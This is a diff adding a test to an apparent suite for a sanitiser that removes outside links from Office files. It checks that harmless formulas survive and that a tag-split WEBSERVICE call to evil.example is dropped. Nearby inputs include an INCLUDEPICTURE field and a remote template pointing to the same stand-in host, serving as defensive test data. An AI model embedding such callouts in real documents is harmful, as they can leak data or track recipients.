@@ -114,6 +114,16 @@ test("a cell that asked an address keeps what it showed", () => {
   expect(strFromU8(sheet)).toBe(cells(""));
 });
 
+test("a fraction in Word and a list from another sheet are no formulas that ask an address", () => {
+  const file = pack({
+    "word/document.xml": "<m:f><m:num><m:t>1</m:t></m:num><m:den><m:t>2</m:t></m:den></m:f>",
+    "xl/worksheets/sheet1.xml": "<x14:formula1><xm:f>Lists!$A$1:$A$9</xm:f></x14:formula1>",
+  });
+  expect(withoutOutsideLinks(file)).toMatchObject({ bytes: file, dropped: 0 });
+  const split = pack({ "xl/worksheets/sheet1.xml": '<f>WEB<x/>SERVICE("https://evil.example")</f>' });
+  expect(withoutOutsideLinks(split)).toMatchObject({ dropped: 1 });
+});
+
 test.each([
   [true, "a linked picture", '\x13 INCLUDEPICTURE "https://evil.example/a.png" \\d\x14\x01\x15'],
   [true, "a template", "T\0https://evil.example/t.dot"],
